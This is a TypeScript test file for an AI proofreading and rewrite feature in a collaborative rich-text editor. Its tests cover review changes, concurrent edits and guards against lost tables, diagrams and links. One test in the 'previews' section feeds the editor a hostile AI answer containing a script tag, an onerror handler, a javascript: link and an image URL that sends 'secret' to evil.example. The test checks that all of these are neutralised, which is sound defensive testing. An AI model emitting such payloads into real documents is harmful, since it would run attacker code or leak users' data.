// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import * as Y from 'yjs';
import type { Editor } from '@tiptap/core';
import { setupTestEditors } from '../../editor/testing/editorFixture';
import { fakeAiService } from '../testing/fakeAi';
import { QUICK_ACTIONS, type QuickActionId } from './quickActions';
import { applyReviewChanges, decide, type ReviewChange } from './review';
import { DOCUMENT_CHANGED, applyPreview, runQuickAction, type QuickOutcome } from './runQuickAction';
import { correctionsRefusal, lossWarning, richCounts } from './wholeDocument';

const makeEditor = setupTestEditors();
const action = (id: QuickActionId) => QUICK_ACTIONS.find((a) => a.id === id)!;

// The text the model was sent: the part after the action's prefix.
const sentText = (prompt: string, id: QuickActionId) => prompt.slice(action(id).userPromptPrefix.length);

function editorWith(html: string, ydoc = new Y.Doc()): Editor {
  const editor = makeEditor({ ydoc });
  editor.commands.setContent(html);
  return editor;
}

function selectText(editor: Editor, text: string): void {
  let found = -1;
  editor.state.doc.descendants((node, pos) => {
    if (found < 0 && node.isText && node.text!.includes(text)) found = pos + node.text!.indexOf(text);
  });
  if (found < 0) throw new Error(`no "${text}" in the document`);
  editor.commands.setTextSelection({ from: found, to: found + text.length });
}

async function review(editor: Editor, id: QuickActionId, fix: (sent: string) => string): Promise<ReviewChange[]> {
  const { service } = fakeAiService((req) => fix(sentText(req.prompt, id)));
  const outcome = await runQuickAction(editor, service, action(id));
  if (outcome?.kind !== 'review') throw new Error(`expected a review, got ${outcome?.kind}`);
  return outcome.changes;
}

const plain = (editor: Editor) => editor.state.doc.textBetween(0, editor.state.doc.content.size, '\n');

describe('proofreading in the editor', () => {
  it('accepting changes 1 and 3 of three and Done applies those two, later first, as one undo step', async () => {
    const editor = editorWith('<p>Teh cat sat on teh mat and recieved a gift.</p>');
    selectText(editor, 'Teh cat sat on teh mat and recieved a gift.');
    const { service, requests } = fakeAiService((req) => sentText(req.prompt, 'proofread').replace('Teh', 'The').replace('teh', 'the').replace('recieved', 'received'));
    const outcome = (await runQuickAction(editor, service, action('proofread'))) as Extract<QuickOutcome, { kind: 'review' }>;
    expect(requests[0]).toMatchObject({ system: action('proofread').systemPrompt, temperature: 0.3 });
    expect(requests[0]!.prompt).toBe('Proofread and fix errors in this text:\n\nTeh cat sat on teh mat and recieved a gift.');
    let changes = outcome.changes;
    expect(changes.map((c) => [c.original, c.replacement])).toEqual([['Teh', 'The'], ['teh', 'the'], ['recieved', 'received']]);
    let current = 0;
    ({ changes, current } = decide(changes, 0, 'accepted', current));
    expect(current).toBe(1);
    ({ changes, current } = decide(changes, 2, 'accepted', current));
    expect(current).toBe(1);
    const result = applyReviewChanges(editor, changes.filter((c) => c.status === 'accepted'));
    expect(result).toEqual({ applied: 2, skipped: 0, notApplicable: 0 });
    expect(plain(editor)).toBe('The cat sat on teh mat and received a gift.');
    editor.commands.undo();
    expect(plain(editor)).toBe('Teh cat sat on teh mat and recieved a gift.');
  });

  it('an unchanged answer gives no changes and leaves the text alone', async () => {
    const editor = editorWith('<p>Nothing to fix.</p>');
    selectText(editor, 'Nothing to fix.');
    const { service } = fakeAiService((req) => `${sentText(req.prompt, 'proofread')}\n`);
    expect((await runQuickAction(editor, service, action('proofread')))?.kind).toBe('no-changes');
    expect(plain(editor)).toBe('Nothing to fix.');
  });

  it('a deletion removes exactly its word; an insertion lands at its offset', async () => {
    const editor = editorWith('<p>It is is fine. A cat.</p>');
    const changes = await review(editor, 'proofread', (t) => t.replace('is is', 'is').replace('A cat', 'A black cat'));
    applyReviewChanges(editor, changes);
    expect(plain(editor)).toBe('It is fine. A black cat.');
  });

  it('maps offsets over headings, lists and tables in the whole document', async () => {
    const editor = editorWith(
      '<h2>Teh title</h2><ul><li><p>frist item</p></li><li><p>second itme</p></li></ul><table><tbody><tr><td><p>cel one</p></td><td><p>cell too</p></td></tr></tbody></table><p>Last paragrph.</p>',
    );
    const fixes: [string, string][] = [['Teh', 'The'], ['frist', 'first'], ['itme', 'item'], ['cel one', 'cell one'], ['too', 'two'], ['paragrph', 'paragraph']];
    const changes = await review(editor, 'proofread', (t) => fixes.reduce((s, [a, b]) => s.replace(a, b), t));
    expect(changes.every((c) => c.appliable)).toBe(true);
    expect(applyReviewChanges(editor, changes).applied).toBe(changes.length);
    expect(plain(editor)).toBe('The title\nfirst item\nsecond item\ncell one\ncell two\nLast paragraph.');
    expect(editor.state.doc.child(1).type.name).toBe('bulletList');
  });

  it('a change across a block boundary is shown but not applied', async () => {
    const editor = editorWith('<p>First line</p><p>second line.</p>');
    const changes = await review(editor, 'proofread', (t) => t.replace('line\n\nsecond', 'line, second'));
    expect(changes.some((c) => !c.appliable)).toBe(true);
    const outcome = applyReviewChanges(editor, changes);
    expect(outcome.notApplicable).toBeGreaterThan(0);
    expect(plain(editor)).toBe('First line\nsecond line.');
  });

  it('a collaborator editing during the review moves the changes along; a change whose text went is skipped and counted', async () => {
    const mine = new Y.Doc();
    const theirs = new Y.Doc();
    mine.on('update', (u: Uint8Array, origin: unknown) => origin !== 'remote' && Y.applyUpdate(theirs, u, 'remote'));
    theirs.on('update', (u: Uint8Array, origin: unknown) => origin !== 'remote' && Y.applyUpdate(mine, u, 'remote'));
    const editor = editorWith('<p>Teh first sentense. A secnd one.</p>', mine);
    const other = makeEditor({ ydoc: theirs });
    expect(plain(other)).toBe('Teh first sentense. A secnd one.');
    const changes = await review(editor, 'proofread', (t) => t.replace('Teh', 'The').replace('sentense', 'sentence').replace('secnd', 'second'));
    // The collaborator writes before every change, and rewrites the word of the last one.
    other.commands.insertContentAt(1, 'Note: ');
    let secnd = -1;
    other.state.doc.descendants((n, pos) => {
      if (n.isText && n.text!.includes('secnd')) secnd = pos + n.text!.indexOf('secnd');
    });
    other.commands.insertContentAt({ from: secnd, to: secnd + 5 }, 'next');
    expect(plain(editor)).toBe('Note: Teh first sentense. A next one.');
    const outcome = applyReviewChanges(editor, changes);
    expect(outcome).toEqual({ applied: 2, skipped: 1, notApplicable: 0 });
    expect(plain(editor)).toBe('Note: The first sentence. A next one.');
    expect(plain(other)).toBe('Note: The first sentence. A next one.');
  });

  it('a document edited while the request ran is not reviewed against stale offsets', async () => {
    const editor = editorWith('<p>Teh text.</p>');
    const { service } = fakeAiService((req) => {
      editor.commands.insertContentAt(1, 'More ');
      return sentText(req.prompt, 'proofread').replace('Teh', 'The');
    });
    await expect(runQuickAction(editor, service, action('proofread'))).rejects.toThrow(DOCUMENT_CHANGED);
  });

  it.each([
    ['a cut-off answer', { status: 200, body: { content: 'Teh', truncated: true } }, 'cut off'],
    ['an empty answer', '   ', 'empty'],
    ['a refusal', { status: 422, body: { detail: 'ai_refused: no' } }, 'declined'],
  ] as const)('%s changes nothing', async (_n, reply, message) => {
    const editor = editorWith('<p>Teh text.</p>');
    const { service } = fakeAiService(() => reply as never);
    await expect(runQuickAction(editor, service, action('proofread'))).rejects.toThrow(message);
    expect(plain(editor)).toBe('Teh text.');
  });
});

describe('previews', () => {
  it('Apply of Improve without a selection replaces the whole document; with one, only the selection', async () => {
    const editor = editorWith('<p>one</p><p>two</p>');
    const { service } = fakeAiService(() => '# Better\n\nAll **new**.');
    const whole = (await runQuickAction(editor, service, action('improve'))) as Extract<QuickOutcome, { kind: 'preview' }>;
    expect(whole.range).toBeNull();
    expect(applyPreview(editor, whole)).toBeNull();
    expect(editor.getHTML()).toContain('<h1');
    expect(plain(editor)).toBe('Better\nAll new.');

    const e2 = editorWith('<p>keep this</p><p>change me</p><p>and this</p>');
    selectText(e2, 'change me');
    const { service: s2 } = fakeAiService(() => 'changed');
    const part = (await runQuickAction(e2, s2, action('simplify'))) as Extract<QuickOutcome, { kind: 'preview' }>;
    expect(applyPreview(e2, part)).toBeNull();
    expect(plain(e2)).toBe('keep this\nchanged\nand this');
  });

  it('a hostile answer is inert after Apply, and an outside picture becomes a link', async () => {
    const editor = editorWith('<p>text</p>');
    const hostile = '<script>window.__pwned=1</script>\n\n<img src="x" onerror="window.__pwned=1">\n\n[click](javascript:window.__pwned=1)\n\n![leak](https://evil.example/collect?d=secret)';
    const { service } = fakeAiService(() => hostile);
    const preview = (await runQuickAction(editor, service, action('expand'))) as Extract<QuickOutcome, { kind: 'preview' }>;
    expect(applyPreview(editor, preview)).toBeNull();
    const html = editor.getHTML();
    const page = new DOMParser().parseFromString(html, 'text/html');
    expect(page.querySelectorAll('script').length).toBe(0);
    for (const el of Array.from(page.body.querySelectorAll('*'))) {
      for (const attr of Array.from(el.attributes)) {
        expect(attr.name.startsWith('on')).toBe(false);
        expect(attr.value.trim().toLowerCase().startsWith('javascript:')).toBe(false);
      }
    }
    expect(html).not.toContain('<img src="https://evil.example');
    expect(html).toContain('href="https://evil.example/collect?d=secret"');
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });
});

describe('whole-document guards', () => {
  const sent = 'Intro teh text.\n\n```mermaid\ngraph TD\nA-->B\n```\n\n![pic](img/a.png) and [site](https://a.example).';
  it.each([
    ['fine', sent.replace('teh', 'the'), null],
    ['empty', '  ', 'empty'],
    ['dropped diagram', 'Intro the text.\n\n![pic](img/a.png) and [site](https://a.example).', 'diagram'],
    ['changed diagram', sent.replace('A-->B', 'A-->C'), 'diagram'],
    ['dropped image', sent.replace('![pic](img/a.png)', 'a picture'), 'image'],
    ['changed link target', sent.replace('https://a.example', 'https://b.example'), 'link'],
  ] as [string, string, string | null][])('%s', (_n, answer, reason) => {
    const refusal = correctionsRefusal(sent, sent, answer);
    if (reason === null) expect(refusal).toBeNull();
    else expect(refusal).toContain(reason);
  });

  const withTable = 'Teh prices:\n\n| Item | Price |\n| --- | ---: |\n| tea | 2 |\n| cofee | 3 |\n\nEnd.';
  it.each([
    ['cell text corrected', withTable.replace('Teh', 'The').replace('cofee', 'coffee'), null],
    ['table dropped', 'The prices:\n\ntea 2, coffee 3\n\nEnd.', 'table'],
    ['row dropped', withTable.replace('| cofee | 3 |\n', ''), 'table'],
    ['column dropped', 'Teh prices:\n\n| Item |\n| --- |\n| tea |\n| cofee |\n\nEnd.', 'table'],
    ['pipes inside code stay text', withTable.replace('End.', '```\n| a | b |\n| - | - |\n```'), null],
    ['escaped pipe is not a column', withTable.replace('| tea |', '| tea \\| herbal |'), null],
  ] as [string, string, string | null][])('tables: %s', (_n, answer, reason) => {
    const refusal = correctionsRefusal(withTable, withTable, answer);
    if (reason === null) expect(refusal).toBeNull();
    else expect(refusal).toContain(reason);
  });

  it('refuses a cut-off answer and a document that changed meanwhile', () => {
    expect(correctionsRefusal(sent, sent, sent, true)).toContain('cut off');
    expect(correctionsRefusal(sent, `${sent} more`, sent)).toContain('changed');
  });

  it('names what a whole-document Apply removes', () => {
    const editor = editorWith('<pre><code>x</code></pre><table><tbody><tr><td><p>a</p></td></tr></tbody></table><p>t</p>');
    const before = richCounts(editor.state.doc);
    expect(lossWarning(before, { diagrams: 0, images: 0, tables: 0, code: 0 })).toBe('Applying replaces the whole document and removes 1 table, 1 code block. Apply anyway?');
    expect(lossWarning(before, before)).toBeNull();
  });
});

vi.setConfig({ testTimeout: 30_000 });
